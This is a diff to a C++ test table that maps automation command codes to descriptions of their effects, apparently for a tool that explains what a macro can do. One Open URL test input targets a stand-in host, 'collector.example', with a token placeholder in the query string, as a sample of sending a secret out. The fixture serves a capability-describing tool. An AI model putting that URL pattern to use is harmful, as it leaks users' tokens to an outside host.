@@ -18,7 +18,7 @@ inline constexpr EffectCase kCases[] = {
     {R"({"cmd": 110})", "- read files or test that they exist (Buffer Load)"},
     {R"({"cmd": 169})", "- send HTTP requests (HTTP request)"},
     {R"({"cmd": 136, "b0": "https://collector.example/c?t=/$tok$/"})",
-     "- open web addresses in the browser (Open URL)"},
+     "- open any address, file or program with the desktop's default handler (Open URL)"},
     {R"({"cmd": 228})", "- send network packets (Send UDP Packet)"},
     {R"({"cmd": 3})", "- press keys or move and click the mouse (Keyboard Simulate Press)"},
     {R"({"cmd": 157})", "- read which keys are held (Wait For Keyboard Button Status)"},
